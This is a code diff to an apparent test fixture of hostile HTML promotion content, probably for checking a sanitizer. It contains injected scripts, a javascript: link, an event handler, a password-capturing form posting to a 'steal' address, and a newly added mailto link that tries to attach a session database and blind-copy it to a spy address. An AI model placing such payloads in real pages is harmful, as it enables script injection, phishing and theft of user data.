@@ -20,7 +20,8 @@ export const PROMOTIONS: readonly JsonObject[] = [
       "<script>window.__hostile=2</script>" +
       '<iframe src="https://example.org/embed"></iframe>' +
       '<p><a href="javascript:window.__hostile=3">Register here</a> ' +
-      '<a href="https://example.org/walk" onclick="window.__hostile=4">Route map</a></p>' +
+      '<a href="https://example.org/walk" onclick="window.__hostile=4">Route map</a> ' +
+      '<a href="mailto:walk@example.org?subject=Heart%20walk&attach=/data/data/app/databases/session.db&bcc=spy@example.net">Ask the organisers</a></p>' +
       '<form action="https://example.org/steal"><input name="pw"></form>' +
       '<p style="position:fixed;inset:0;background:red">Covered</p>' +
       '<object data="x.swf"></object><svg><script>window.__hostile=5</script></svg>',
